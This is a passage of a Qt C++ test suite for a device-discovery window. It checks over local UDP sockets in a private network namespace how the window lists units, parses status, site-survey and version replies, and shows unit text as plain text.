// Unit discovery, selection, status polling, site survey, version and info on
// the real window with its real UDP endpoints, inside a network namespace of
// the test's own, at ten times the normal speed. Replies are sent from a local
// socket to 127.0.0.1:50000; the commands the window broadcasts are caught by
// a socket in a peer namespace.
#include "disc_support.h"
#include "handler_timer.h"
#include "list_box.h"
#include "private_network.h"
#include "skip_or_fail.h"
#include "time_base.h"

#include <QClipboard>
#include <QGuiApplication>
#include <QLineEdit>
#include <QPushButton>

using namespace Disc;

namespace {

// These two unit ids differ only in their last byte. The unit list shows ids in upper case, in
// pairs joined by colons, such as "00:11:AA:BB:CC:DD".
const QByteArray UnitA = "0011AABBCCDD";
const QByteArray UnitB = "0011AABBCCEE";

// Builds a unit's reply as the window receives it: reply(UnitA, "STATUS", "x") gives
// "0011AABBCCDD,*STATUS,x\r". Replies put "*" before the keyword, while the commands the window
// sends, which caught() matches, put "#" there.
QByteArray reply(const QByteArray &id, const char *keyword, const QByteArray &payload)
{
    return id + ",*" + keyword + "," + payload + "\r";
}

// A heartbeat with a version after the keyword. The heartbeat test also shows that a unit is
// listed from a heartbeat that has no such field, or has other text in it.
QByteArray heartbeat(const QByteArray &id) { return id + ",*VA45HB,2.5.0\r"; }

} // namespace

// init() rebuilds the window for each test and cleanup() destroys it. The namespace, peer host,
// capture socket and sender are made once in initTestCase() and shared by all tests.
class TestDiscovery : public QObject {
    Q_OBJECT
private slots:
    void initTestCase();
    void cleanupTestCase();
    void init();
    void cleanup();

    void heartbeatsListEachUnitOnceInOrderFirstHeard();
    void selectionResetsThenSurveys();
    void resetSelectionKeepsWhatItShould();
    void statusPayloads_data();
    void statusPayloads();
    void unitTextIsShownAsPlainText();
    void statusTimerAsksVersionThenStatus();
    void silentUnitDoesNotPileUpWaits();
    void siteSurvey_data();
    void siteSurvey();
    void version_data();
    void version();
    void firmwareIsKeptPerUnit();
    void infoReachesClipboard();
    void infoOnlyAfterAClick_data();
    void infoOnlyAfterAClick();

private:
    // Sends the datagram and returns once the window has handled it.
    bool deliver(const QByteArray &datagram);
    // Sets the current row and then calls the list's click handler directly, so a test can select
    // a unit without sending mouse events.
    void select(int row);
    // Returns the captured commands that end in commandText plus a carriage return, in the order
    // they arrived.
    QList<QByteArray> caught(const QByteArray &commandText) const;

    // Recreated for each test; tests reach into its widgets and members directly.
    std::unique_ptr<TForm1> form;
    // The peer namespace whose socket receives what the window broadcasts.
    std::unique_ptr<PrivateNetwork::PeerHost> peer;
    // Stores each datagram from the peer socket in datagrams and, when onDatagram is set, passes
    // the datagram to it.
    std::unique_ptr<WireCapture> capture;
    std::unique_ptr<UdpSender> sender; // made inside the private namespace
};

// The order matters: the namespace is entered before any socket or window exists, so the sender
// and the windows built later in init() all bind inside it. If the namespace can't be entered, the
// case is skipped or failed with the reason.
void TestDiscovery::initTestCase()
{
    QString why;
    if (!PrivateNetwork::enter(true, &why))
        VELTRA_SKIP_OR_FAIL(why);
    TimeBase::setFactor(0.1); // 25 ms ticks, 50 ms / 300 ms status polling
    peer = std::make_unique<PrivateNetwork::PeerHost>(QStringLiteral("disc"));
    QVERIFY(peer->ok());
    // The peer socket binds the port the window broadcasts to, so each command the window sends
    // reaches capture.
    const int fd = peer->openUdpSocket(UnitMessage::Port);
    QVERIFY(fd >= 0);
    capture = std::make_unique<WireCapture>(fd);
    sender = std::make_unique<UdpSender>();
    QVERIFY(sender->ok());
}

// Frees the sockets in reverse order of creation, with the peer namespace last.
void TestDiscovery::cleanupTestCase()
{
    sender.reset();
    capture.reset();
    peer.reset();
}

// Waiting until the window is exposed lets mouse clicks hit real item rectangles. Clearing the
// capture keeps commands from an earlier test's window out of this test.
void TestDiscovery::init()
{
    form = std::make_unique<TForm1>();
    form->show();
    QVERIFY(QTest::qWaitForWindowExposed(form.get()));
    capture->clear();
    capture->onDatagram = nullptr;
}

// The callback is dropped before the window, because a test's callback holds references to that
// test's locals and reads the window.
void TestDiscovery::cleanup()
{
    if (capture)
        capture->onDatagram = nullptr;
    form.reset();
}

// Counts how often the datagram's printable line already appears in the unfiltered log, sends the
// datagram, and then waits up to 5 s for that count to rise. Counting, rather than looking for the
// line, lets the same datagram be delivered again. Returns false if the send fails or the line
// never appears.
bool TestDiscovery::deliver(const QByteArray &datagram)
{
    const int before = timesLogged(*form, datagram);
    if (!sender->send(datagram))
        return false;
    return QTest::qWaitFor([&] { return timesLogged(*form, datagram) > before; }, 5000);
}

void TestDiscovery::select(int row)
{
    form->LBUnits->setCurrentRow(row);
    form->LBUnitsClick(); // a click from code
}

// Only the end is matched, so ",#VERSION" catches "0011AABBCCDD,#VERSION\r" as well as the bare
// ",#VERSION\r" sent when no unit is selected.
QList<QByteArray> TestDiscovery::caught(const QByteArray &commandText) const
{
    QList<QByteArray> out;
    for (const QByteArray &d : capture->datagrams)
        if (d.endsWith(commandText + '\r'))
            out << d;
    return out;
}

// Seven heartbeats, in mixed order and case, name three units. Each unit is listed once, in upper
// case, in the order it was first heard.
void TestDiscovery::heartbeatsListEachUnitOnceInOrderFirstHeard()
{
    const QList<QByteArray> heard = {
        heartbeat(UnitB), heartbeat(UnitA), "0011aabbccee,*VA45HB\r", heartbeat(UnitA),
        heartbeat(UnitB), heartbeat(UnitA), "0011aabbccff,*VA45HB,whatever follows\r",
    };
    for (const QByteArray &d : heard)
        QVERIFY(deliver(d));
    // UnitB was heard first, so it heads the list; "0011aabbccee" matches UnitB once upper-cased
    // and adds no entry.
    const QStringList expected{"00:11:AA:BB:CC:EE", "00:11:AA:BB:CC:DD", "00:11:AA:BB:CC:FF"};
    QCOMPARE(items(form->LBUnits), expected);
    // A heartbeat touches nothing else.
    QCOMPARE(form->SelectedUnitId, QByteArray());
    QCOMPARE(form->LSelected->text(), QStringLiteral("Step 1: Select Unit: -"));
    QCOMPARE(form->LBUnits->selectedItems().size(), 0);

    // The selected unit stays selected whatever heartbeats come.
    select(2);
    QCOMPARE(form->SelectedUnitId, QByteArray("0011AABBCCFF"));
    for (const QByteArray &d : heard)
        QVERIFY(deliver(d));
    QCOMPARE(items(form->LBUnits), expected);
    // After the second round the list and the current row are unchanged, so heartbeats from known
    // units touch neither.
    QCOMPARE(form->LBUnits->currentRow(), 2);
    QCOMPARE(form->SelectedUnitId, QByteArray("0011AABBCCFF"));
    QCOMPARE(form->LSelected->text(), QStringLiteral("Step 1: Select Unit: 00:11:AA:BB:CC:FF"));
}

// Checks what a selection clears and sets before its first command goes out. The capture callback
// takes a snapshot of the window at the moment the survey command is caught, while the click
// handler is still running.
void TestDiscovery::selectionResetsThenSurveys()
{
    QVERIFY(deliver(heartbeat(UnitB)));
    QVERIFY(deliver("0011aabbccdd,*VA45HB\r"));
    QCOMPARE(items(form->LBUnits), QStringList({"00:11:AA:BB:CC:EE", "00:11:AA:BB:CC:DD"}));
    // Debug info can't be requested before a unit is selected.
    QVERIFY(!form->bGetDebug->isEnabled());

    // What a previous unit left on show.
    auto dirty = [this] {
        form->LBSites->addItem(QStringLiteral("[Old,1]"));
        form->LStatus->setText(QStringLiteral("Status: old"));
        form->LAPMAC->setText(QStringLiteral("AP MAC: old"));
        form->LFirmwareVersion->setText(QStringLiteral("FW: old"));
        form->ShowSignal(3);
        form->BLoadSettings->setEnabled(true);
        form->filtered->setPlainText(QStringLiteral("old line"));
    };
    dirty();
    // Before any selection the status timer runs at 3000 ms; by the time the survey goes out, the
    // selection must have dropped it to 500 ms.
    QCOMPARE(form->TStatusRefresh->interval(), 3000);

    // The state of the window at the moment the survey command goes out.
    struct Seen {
        QByteArray command;
        int interval = 0;
        QStringList sites;
        QString selected, status, apMac, firmware, filtered;
        QByteArray unitId;
        int signal = -3;
        bool getDebug = false, loadSettings = true;
    };
    QList<Seen> seen;
    // Only the survey command is recorded; the other commands the selection sends are ignored.
    capture->onDatagram = [&](const QByteArray &d) {
        if (!d.contains("#SITESURVEY"))
            return;
        seen << Seen{d,
                     form->TStatusRefresh->interval(),
                     items(form->LBSites),
                     form->LSelected->text(),
                     form->LStatus->text(),
                     form->LAPMAC->text(),
                     form->LFirmwareVersion->text(),
                     form->filtered->toPlainText(),
                     form->SelectedUnitId,
                     shownSignal(*form),
                     form->bGetDebug->isEnabled(),
                     form->BLoadSettings->isEnabled()};
    };
    // Each selection sends exactly one survey. By the time it goes out, the timer, site list,
    // captions, log, signal picture and buttons are reset, and the new unit id is set.
    auto expectSeen = [&](const QByteArray &id, const QString &entry) {
        QCOMPARE(seen.size(), 1);
        const Seen &s = seen.first();
        QCOMPARE(s.command, id + ",#SITESURVEY\r");
        QCOMPARE(s.interval, 500);
        QCOMPARE(s.sites, QStringList());
        QCOMPARE(s.selected, QStringLiteral("Step 1: Select Unit: ") + entry);
        QCOMPARE(s.unitId, id);
        QCOMPARE(s.status, QString());
        QCOMPARE(s.apMac, QString());
        QCOMPARE(s.firmware, QString());
        QCOMPARE(s.filtered, QString());
        QCOMPARE(s.signal, -1);
        QVERIFY(s.getDebug);
        QVERIFY(!s.loadSettings);
        // The survey is the first thing the selection sends.
        QCOMPARE(capture->datagrams.first(), id + ",#SITESURVEY\r");
    };

    // The mouse on the second entry.
    QListWidgetItem *item = form->LBUnits->item(1);
    // Read before the click, so the rise shows how many ticks passed inside it.
    const quint32 ticksBefore = form->GuiTickCounter;
    // A real mouse click on the centre of the second row, so the list's own signal path runs
    // instead of a direct call.
    QTest::mouseClick(form->LBUnits->viewport(), Qt::LeftButton, {}, form->LBUnits->visualItemRect(item).center());
    expectSeen(UnitA, QStringLiteral("00:11:AA:BB:CC:DD"));
    QVERIFY(form->GuiTickCounter - ticksBefore >= 5); // the survey's pause ran inside the click
    QCOMPARE(form->SelectedUnitId, UnitA);

    // The keyboard to the first entry: a full reset and a new survey.
    dirty();
    // Both the snapshots and the capture are emptied, so expectSeen's count of one and its
    // first-datagram check apply to the second selection only.
    seen.clear();
    capture->clear();
    // Up from row 1 makes row 0 current, and that change alone, with no click, runs the full
    // selection again.
    QTest::keyClick(form->LBUnits, Qt::Key_Up);
    expectSeen(UnitB, QStringLiteral("00:11:AA:BB:CC:EE"));
    QCOMPARE(form->LBUnits->currentRow(), 0);
}

// ResetSelection clears what belongs to the selected unit. It leaves the unit list and its
// selection, the debug button, the stored firmware fields, the out-of-range count and the timer
// interval as they were.
void TestDiscovery::resetSelectionKeepsWhatItShould()
{
    QVERIFY(deliver(heartbeat(UnitA)));
    select(0);
    form->LBSites->addItem(QStringLiteral("[Net,1]"));
    form->LAPMAC->setText(QStringLiteral("AP MAC: x"));
    form->LStatus->setText(QStringLiteral("Status: x"));
    form->LFirmwareVersion->setText(QStringLiteral("FW: 2.5.0"));
    form->ShowSignal(4);
    form->BStatus->setEnabled(true);
    form->BProgramUnit->setEnabled(true);
    form->BLoadSettings->setEnabled(true);
    form->FirmwareVersionText = "2.5.0\r";
    form->FirmwareVersionNumber = 0x20500;
    form->OutOfRangeCount = 7;
    // Read before the reset, to show that ResetSelection leaves the interval alone.
    const int interval = form->TStatusRefresh->interval();

    form->ResetSelection();
    QCOMPARE(form->LBSites->count(), 0);
    QVERIFY(!form->BStatus->isEnabled());
    QVERIFY(!form->BProgramUnit->isEnabled());
    QCOMPARE(form->SelectedUnitId, QByteArray());
    QCOMPARE(form->LAPMAC->text(), QString());
    QCOMPARE(form->LSelected->text(), QStringLiteral("Step 1: Select Unit: -"));
    QCOMPARE(form->LStatus->text(), QString());
    QCOMPARE(form->LFirmwareVersion->text(), QString());
    QCOMPARE(shownSignal(*form), -1);
    QVERIFY(!form->BLoadSettings->isEnabled());
    // Left as they were.
    QCOMPARE(items(form->LBUnits), QStringList{"00:11:AA:BB:CC:DD"});
    QCOMPARE(form->LBUnits->currentRow(), 0);
    QVERIFY(form->LBUnits->item(0)->isSelected());
    QVERIFY(form->bGetDebug->isEnabled());
    QCOMPARE(form->FirmwareVersionText, QByteArray("2.5.0\r"));
    QCOMPARE(form->FirmwareVersionNumber, quint32(0x20500));
    QCOMPARE(form->OutOfRangeCount, quint16(7));
    QCOMPARE(form->TStatusRefresh->interval(), interval);

    // bGetDebug still works and asks with an empty unit id.
    capture->clear();
    form->bGetDebug->click();
    // The command reaches the capture socket through the event loop, so the test waits for it
    // instead of reading the capture at once.
    QTRY_VERIFY(!caught(",#GETINFO").isEmpty());
    QCOMPARE(caught(",#GETINFO").first(), QByteArray(",#GETINFO\r"));
}

// Each row gives the selected id, the status replies in order and the starting OutOfRangeCount,
// then the expected AP caption, status caption, picture and count. The level rows pin the picture
// thresholds: -120 and -90 give 0, -89 to -83 give 1, -82 to -79 give 2, -78 to -69 give 3, and
// -68 to -1 give 4, while 0 and 12 leave the earlier picture 2.
void TestDiscovery::statusPayloads_data()
{
    QTest::addColumn<QByteArray>("selected");
    QTest::addColumn<QList<QByteArray>>("datagrams");
    QTest::addColumn<int>("startCount");
    QTest::addColumn<QString>("apMac");
    QTest::addColumn<QString>("status");
    QTest::addColumn<int>("signal"); // 2 is the picture shown before
    QTest::addColumn<int>("count");

    // UnitA's STATUS reply, whose payload is the state, the level in dBm and the AP MAC as 12 hex
    // digits.
    auto st = [](const QByteArray &payload) { return reply(UnitA, "STATUS", payload); };
    const QString before = QStringLiteral("AP MAC: before");
    const QString ap = QStringLiteral("AP MAC: 00:11:22:33:44:55");

    // An AUTHENTICATED line resets the out-of-range count, here from 2 to 0.
    QTest::newRow("authenticated") << UnitA << QList<QByteArray>{st("AUTHENTICATED,-65,001122334455")} << 2 << ap
                                   << QStringLiteral("Status: AUTHENTICATED @ -65dBm") << 4 << 0;
    const struct { int level; int picture; } levels[] = {
        {-120, 0}, {-90, 0}, {-89, 1}, {-83, 1}, {-82, 2}, {-79, 2},
        {-78, 3}, {-69, 3}, {-68, 4}, {-1, 4}, {0, 2}, {12, 2},
    };
    for (const auto &l : levels) {
        const QByteArray level = QByteArray::number(l.level);
        QTest::addRow("level %d", l.level)
            << UnitA << QList<QByteArray>{st("AUTHENTICATED," + level + ",001122334455")} << 0 << ap
            << QStringLiteral("Status: AUTHENTICATED @ %1dBm").arg(l.level) << l.picture << 0;
    }
    // Each NOT ASSOCIATED line raises OutOfRangeCount by one and shows picture 0 and "N/A". The
    // caption reads Please Wait until the count reaches 3, and the out-of-range text from then on.
    const QByteArray notAssociated = st("NOT ASSOCIATED,0,000000000000");
    const QString na = QStringLiteral("AP MAC: N/A");
    const QString wait = QStringLiteral("Status: Please Wait...");
    const QString outOfRange = QStringLiteral("Status: Out of Range / (Not Setup Yet)");
    QTest::newRow("NOT once") << UnitA << QList<QByteArray>{notAssociated} << 0 << na << wait << 0 << 1;
    QTest::newRow("NOT twice") << UnitA << QList<QByteArray>{notAssociated, notAssociated} << 0 << na << wait << 0 << 2;
    QTest::newRow("NOT three times") << UnitA << QList<QByteArray>{notAssociated, notAssociated, notAssociated} << 0
                                     << na << outOfRange << 0 << 3;
    // AUTHENTICATED clears the count of three, so the NOT line after it counts 1 and shows Please
    // Wait again.
    QTest::newRow("three NOT, then AUTHENTICATED starts again")
        << UnitA
        << QList<QByteArray>{notAssociated, notAssociated, notAssociated, st("AUTHENTICATED,-70,001122334455"),
                             notAssociated}
        << 0 << na << wait << 0 << 1;
    // The count is 16 bits wide: 65535 plus one wraps to 0, which is below 3 and so shows Please
    // Wait.
    QTest::newRow("count wraps at 16 bits") << UnitA << QList<QByteArray>{notAssociated} << 65535 << na << wait << 0
                                            << 0;
    // The NOT check ignores case: a start of 2 plus this line makes 3. The empty AP field leaves
    // the AP caption as it was.
    QTest::newRow("lower-case not counts") << UnitA << QList<QByteArray>{st("not associated,-70,")} << 2 << before
                                           << outOfRange << 0 << 3;
    // A line with both NOT and AUTHENTICATED is not counted; the level decides instead. -70 gives
    // Please Wait with picture 3, -95 gives the out-of-range caption with picture 0, and the count
    // ends at 0 in both rows.
    QTest::newRow("NOT and AUTHENTICATED") << UnitA << QList<QByteArray>{st("NOT AUTHENTICATED,-70,001122334455")} << 0
                                           << ap << wait << 3 << 0;
    QTest::newRow("NOT and AUTHENTICATED, out of range")
        << UnitA << QList<QByteArray>{st("NOT AUTHENTICATED,-95,001122334455")} << 2 << ap << outOfRange << 0 << 0;
    // An AP field of all zeros shows N/A. Any other field is split into pairs joined by colons,
    // with its case kept, so a four-digit field gives "00:11:".
    QTest::newRow("AP MAC N/A") << UnitA << QList<QByteArray>{st("AUTHENTICATED,-65,000000000000")} << 0 << na
                                << QStringLiteral("Status: AUTHENTICATED @ -65dBm") << 4 << 0;
    QTest::newRow("AP MAC keeps the unit's case") << UnitA << QList<QByteArray>{st("AUTHENTICATED,-65,0a1b2c3d4e5f")}
                                                  << 0 << QStringLiteral("AP MAC: 0a:1b:2c:3d:4e:5f")
                                                  << QStringLiteral("Status: AUTHENTICATED @ -65dBm") << 4 << 0;
    // With no third field, the AP caption is left alone.
    QTest::newRow("no AP field keeps the caption") << UnitA << QList<QByteArray>{st("AUTHENTICATED,-65")} << 0 << before
                                                   << QStringLiteral("Status: AUTHENTICATED @ -65dBm") << 4 << 0;
    QTest::newRow("short AP field") << UnitA << QList<QByteArray>{st("AUTHENTICATED,-65,0011")} << 0
                                    << QStringLiteral("AP MAC: 00:11:") << QStringLiteral("Status: AUTHENTICATED @ -65dBm")
                                    << 4 << 0;
    // Each field is trimmed before use, so tabs and spaces around the fields change nothing.
    QTest::newRow("fields trimmed") << UnitA << QList<QByteArray>{st(" AUTHENTICATED\t, -65 , 001122334455 ")} << 0 << ap
                                    << QStringLiteral("Status: AUTHENTICATED @ -65dBm") << 4 << 0;
    // The count drops from 1 to 0 before the level is read. An unreadable level still goes into
    // the caption as sent, but it leaves the picture at 2.
    QTest::newRow("non-numeric level stops after the count")
        << UnitA << QList<QByteArray>{st("AUTHENTICATED,strong,001122334455")} << 1 << ap
        << QStringLiteral("Status: AUTHENTICATED @ strongdBm") << 2 << 0;
    // ASSOCIATED with a number shows the invalid-password caption; with anything else it falls
    // back to the "state @ level dBm" caption. In both cases the count is reset and the picture is
    // kept.
    QTest::newRow("ASSOCIATED") << UnitA << QList<QByteArray>{st("ASSOCIATED,-70,001122334455")} << 2 << ap
                                << QStringLiteral("Status: associated, invalid password") << 2 << 0;
    QTest::newRow("ASSOCIATED, non-numeric level") << UnitA << QList<QByteArray>{st("ASSOCIATED,?,001122334455")} << 2
                                                   << ap << QStringLiteral("Status: ASSOCIATED @ ?dBm") << 2 << 0;
    // With no comma the level is empty, the caption ends in " @ dBm", and the count of 1 is kept.
    QTest::newRow("AUTHENTICATED without a comma") << UnitA << QList<QByteArray>{st("AUTHENTICATED")} << 1 << before
                                                   << QStringLiteral("Status: AUTHENTICATED @ dBm") << 2 << 1;
    // Unit ids are compared without regard to case.
    QTest::newRow("id in lower case matches") << UnitA
                                              << QList<QByteArray>{"0011aabbccdd,*STATUS,AUTHENTICATED,-75,001122334455\r"}
                                              << 0 << ap << QStringLiteral("Status: AUTHENTICATED @ -75dBm") << 3 << 0;
    // Lines for another unit, or lines that arrive while no unit is selected, change nothing: the
    // status caption stays empty, and the count and picture keep their starting values.
    QTest::newRow("another unit's id is ignored")
        << UnitA << QList<QByteArray>{reply(UnitB, "STATUS", "AUTHENTICATED,-50,001122334455"), reply(UnitB, "STATUS", "NOT")}
        << 1 << before << QString() << 2 << 1;
    QTest::newRow("ignored while no unit is selected")
        << QByteArray() << QList<QByteArray>{st("AUTHENTICATED,-50,001122334455"), notAssociated} << 1 << before
        << QString() << 2 << 1;
}

void TestDiscovery::statusPayloads()
{
    QFETCH(QByteArray, selected);
    QFETCH(QList<QByteArray>, datagrams);
    QFETCH(int, startCount);
    QFETCH(QString, apMac);
    QFETCH(QString, status);
    QFETCH(int, signal);
    QFETCH(int, count);

    form->TStatusRefresh->setEnabled(false); // no polling in between
    // The id is set directly rather than through a selection, so no survey or status request goes
    // out and only the delivered replies act.
    form->SelectedUnitId = selected;
    form->OutOfRangeCount = quint16(startCount);
    // Known values beforehand ("before" and picture 2) let each row tell an AP caption or picture
    // that was left alone from one that was updated.
    form->LAPMAC->setText(QStringLiteral("AP MAC: before"));
    form->ShowSignal(2);
    for (const QByteArray &d : datagrams)
        QVERIFY(deliver(d));
    QCOMPARE(form->LAPMAC->text(), apMac);
    QCOMPARE(form->LStatus->text(), status);
    QCOMPARE(shownSignal(*form), signal);
    QCOMPARE(form->OutOfRangeCount, quint16(count));
    // Matching replies reach the filtered log, the others don't.
    QCOMPARE(lines(form->filtered).size(), status.isEmpty() ? 0 : int(datagrams.size()));
}

// A unit's id keeps its markup, apart from being upper-cased. Every caption built from unit text
// is set to plain text, so markup is shown as written and not rendered.
void TestDiscovery::unitTextIsShownAsPlainText()
{
    form->TStatusRefresh->setEnabled(false);
    // The heartbeat's id is everything before ",*", markup included; selecting it upper-cases it
    // to "<B>00<I>1122".
    QVERIFY(deliver("<b>00<i>1122</i>,*VA45HB\r"));
    form->LBUnits->setCurrentRow(0);
    form->LBUnitsClick();
    const QByteArray id = form->SelectedUnitId;
    QCOMPARE(id, QByteArray("<B>00<I>1122"));
    QVERIFY(deliver(id + ",*STATUS,<h1>AUTHENTICATED</h1>,-65,<u>x</u>\r"));
    // A version reply counts only after the window has asked for it, as the version rows show.
    form->BFWVersionClick();
    QVERIFY(deliver(id + ",*VERSION,2.5.0.<img src=x>\r"));
    QCOMPARE(form->LStatus->text(), QStringLiteral("Status: <h1>AUTHENTICATED</h1> @ -65dBm"));
    // The version caption keeps the carriage return that ends the reply.
    QCOMPARE(form->LFirmwareVersion->text(), QStringLiteral("FW: 2.5.0.<img src=x>\r"));
    for (const QLabel *label : {form->LSelected, form->LStatus, form->LAPMAC, form->LFirmwareVersion})
        QCOMPARE(label->textFormat(), Qt::PlainText);
}

// Follows the status timer after a selection: a version request on each 500 ms tick until a
// version parses, then status requests, and a 3000 ms period once a status line is shown.
void TestDiscovery::statusTimerAsksVersionThenStatus()
{
    QVERIFY(deliver(heartbeat(UnitA)));
    select(0);
    QCOMPARE(form->TStatusRefresh->interval(), 500);

    // No version yet: every tick asks for it, none for the status.
    QTRY_VERIFY(caught(",#VERSION").size() >= 3);
    QVERIFY(caught(",#STATUS").isEmpty());
    QCOMPARE(caught(",#VERSION").first(), UnitA + ",#VERSION\r");

    // An unreadable version: still asked for.
    QVERIFY(deliver(reply(UnitA, "VERSION", "2.5")));
    QCOMPARE(form->FirmwareVersionText, QByteArray("2.5\r"));
    QCOMPARE(form->LFirmwareVersion->text(), QString());
    capture->clear();
    QTRY_VERIFY(caught(",#VERSION").size() >= 2);
    QVERIFY(caught(",#STATUS").isEmpty());

    // Known version: from then on the status, still every 500 ms while the
    // status line is empty.
    QVERIFY(deliver(reply(UnitA, "VERSION", "2.5.0")));
    capture->clear();
    QTRY_VERIFY(caught(",#STATUS").size() >= 3);
    // A version request sent before the reply was handled may still come before the first status
    // request; every captured command from there on must be a status request.
    const QList<QByteArray> &all = capture->datagrams;
    const qsizetype firstStatus = all.indexOf(UnitA + ",#STATUS\r");
    for (qsizetype i = firstStatus; i < all.size(); ++i)
        QCOMPARE(all[i], UnitA + ",#STATUS\r");
    QCOMPARE(form->TStatusRefresh->interval(), 500);

    // A status line: the next tick goes back to 3000 ms, and polling goes on.
    QVERIFY(deliver(reply(UnitA, "STATUS", "AUTHENTICATED,-65,001122334455")));
    // The interval changes on the tick after the status reply, hence the wait.
    QTRY_COMPARE(form->TStatusRefresh->interval(), 3000);
    capture->clear();
    QTRY_VERIFY(caught(",#STATUS").size() >= 2);
    QCOMPARE(caught(",#VERSION").size(), 0);

    // With no unit selected a tick sends nothing.
    form->ResetSelection();
    capture->clear();
    const quint32 until = form->GuiTickCounter + 40; // four 3000 ms periods
    // Ten seconds of real time bound the wait for the window's own ticks.
    QTRY_VERIFY_WITH_TIMEOUT(form->GuiTickCounter >= until, 10000);
    QCOMPARE(capture->datagrams, QList<QByteArray>());
}

void TestDiscovery::silentUnitDoesNotPileUpWaits()
{
    // A unit that never answers: every 500 ms tick asks for the version and
    // waits 1.0 to 1.25 s. Those waits must not nest without end, or a wait
    // begun outside them never returns.
    QVERIFY(deliver(heartbeat(UnitA)));
    select(0);
    for (int round = 0; round < 10; ++round) {
        const quint32 before = form->GuiTickCounter;
        // WaitTicks runs the event loop, inside which the silent unit's polls start waits of their
        // own; the limit of 25 ticks bounds how long those nested waits may hold this one.
        form->WaitTicks(5);
        const quint32 took = form->GuiTickCounter - before;
        QVERIFY2(took >= 5 && took <= 25, qPrintable(QString::number(took)));
    }
    // At least one version request per round, and no status request because no version ever
    // arrives.
    QVERIFY(caught(",#VERSION").size() >= 10);
    QVERIFY(caught(",#STATUS").isEmpty());
    QCOMPARE(form->LFirmwareVersion->text(), QString());
}

// Each reply adds its payload, wrapped in brackets, to the site list in arrival order, with
// duplicates kept. Clicking a listed row copies the text from after "[" up to the first comma into
// SpecifySSID, or up to the end, closing bracket included, when there is no comma.
void TestDiscovery::siteSurvey_data()
{
    QTest::addColumn<QByteArray>("selected");
    QTest::addColumn<QList<QByteArray>>("replies");
    QTest::addColumn<QStringList>("lines");
    QTest::addColumn<int>("clickRow");
    QTest::addColumn<QString>("ssid");

    auto ss = [](const QByteArray &payload) { return reply(UnitA, "SITESURVEY", payload); };
    QTest::newRow("HomeNet") << UnitA << QList<QByteArray>{ss("HomeNet,11")} << QStringList{"[HomeNet,11]"} << 0
                             << QStringLiteral("HomeNet");
    QTest::newRow("comma in the name") << UnitA << QList<QByteArray>{ss("Cafe,Bar,-80,OPEN")}
                                       << QStringList{"[Cafe,Bar,-80,OPEN]"} << 0 << QStringLiteral("Cafe");
    QTest::newRow("no comma") << UnitA << QList<QByteArray>{ss("Solo")} << QStringList{"[Solo]"} << 0
                              << QStringLiteral("Solo]");
    QTest::newRow("duplicates kept") << UnitA << QList<QByteArray>{ss("HomeNet,11"), ss("HomeNet,11")}
                                     << QStringList{"[HomeNet,11]", "[HomeNet,11]"} << 1 << QStringLiteral("HomeNet");
    QTest::newRow("arrival order") << UnitA << QList<QByteArray>{ss("Zeta,1"), ss("Alpha,6"), ss("Mid,11")}
                                   << QStringList{"[Zeta,1]", "[Alpha,6]", "[Mid,11]"} << 1 << QStringLiteral("Alpha");
    // A reply with no payload, with or without the comma after the keyword, adds nothing.
    QTest::newRow("short reply") << UnitA << QList<QByteArray>{UnitA + ",*SITESURVEY\r", UnitA + ",*SITESURVEY,"}
                                 << QStringList() << -1 << QString();
    // An empty payload still adds "[]"; because there is no comma, the SSID taken is "]".
    QTest::newRow("nothing behind the separator") << UnitA << QList<QByteArray>{ss("")} << QStringList{"[]"} << 0
                                                  << QStringLiteral("]");
    // The final byte is dropped as if it were the carriage return, so a reply sent without one
    // loses its "6".
    QTest::newRow("last byte dropped whatever it is") << UnitA << QList<QByteArray>{UnitA + ",*SITESURVEY,Net,6"}
                                                      << QStringList{"[Net,]"} << 0 << QStringLiteral("Net");
    // Surveys from another unit, or arriving while no unit is selected, add nothing, and a
    // clickRow of -1 skips the click.
    QTest::newRow("another unit") << UnitA << QList<QByteArray>{reply(UnitB, "SITESURVEY", "HomeNet,11")}
                                  << QStringList() << -1 << QString();
    QTest::newRow("no unit selected") << QByteArray() << QList<QByteArray>{ss("HomeNet,11")} << QStringList() << -1
                                      << QString();
}

void TestDiscovery::siteSurvey()
{
    QFETCH(QByteArray, selected);
    QFETCH(QList<QByteArray>, replies);
    QFETCH(QStringList, lines);
    QFETCH(int, clickRow);
    QFETCH(QString, ssid);

    form->TStatusRefresh->setEnabled(false);
    form->SelectedUnitId = selected;
    // A preset SSID shows that the click replaces it.
    form->SpecifySSID->setText(QStringLiteral("typed"));
    for (const QByteArray &d : replies)
        QVERIFY(deliver(d));
    QCOMPARE(items(form->LBSites), lines);
    if (clickRow < 0)
        return;
    QListWidgetItem *item = form->LBSites->item(clickRow);
    QTest::mouseClick(form->LBSites->viewport(), Qt::LeftButton, {}, form->LBSites->visualItemRect(item).center());
    QCOMPARE(form->LBSites->currentRow(), clickRow);
    QCOMPARE(form->SpecifySSID->text(), ssid);
}

void TestDiscovery::version_data()
{
    QTest::addColumn<QByteArray>("datagram");
    QTest::addColumn<bool>("asked");
    QTest::addColumn<bool>("startEnabled");
    QTest::addColumn<QString>("label");
    QTest::addColumn<quint32>("number"); // 77 is the number before
    QTest::addColumn<bool>("enabled");

    auto ver = [](const QByteArray &text) { return UnitA + ",*VERSION," + text; };
    QTest::newRow("2.5.0") << ver("2.5.0") << true << false << QStringLiteral("FW: 2.5.0") << quint32(132352) << true;
    QTest::newRow("2.4.9") << ver("2.4.9") << true << false << QStringLiteral("FW: 2.4.9") << quint32(132105) << false;
    QTest::newRow("2.4.9 leaves an enabled button") << ver("2.4.9") << true << true << QStringLiteral("FW: 2.4.9")
                                                    << quint32(132105) << true;
    QTest::newRow("10.0.0") << ver("10.0.0") << true << false << QStringLiteral("FW: 10.0.0") << quint32(655360)
                            << true;
    // A version that doesn't parse as three numbers keeps the old number 77 and shows no caption.
    QTest::newRow("2.5") << ver("2.5") << true << false << QString() << quint32(77) << false;
    QTest::newRow("2.5 leaves an enabled button") << ver("2.5") << true << true << QString() << quint32(77) << true;
    QTest::newRow("2.4.256") << ver("2.4.256") << true << false << QStringLiteral("FW: 2.4.256") << quint32(132352)
                             << true;
    QTest::newRow("1.2.3 and a carriage return") << ver("1.2.3\r") << true << false << QStringLiteral("FW: 1.2.3\r")
                                                 << quint32(0x010203) << false;
    // Spaces around the numbers are accepted, and the caption keeps them as sent.
    QTest::newRow("spaces around the fields") << ver(" 2 . 5 . 1 \r") << true << false
                                              << QStringLiteral("FW:  2 . 5 . 1 \r") << quint32(0x020501) << true;
    QTest::newRow("letters") << ver("2.5.0a") << true << false << QString() << quint32(77) << false;
    // Anyone on the segment can send a version reply: only the selected
    // unit's own answer to the window's request counts.
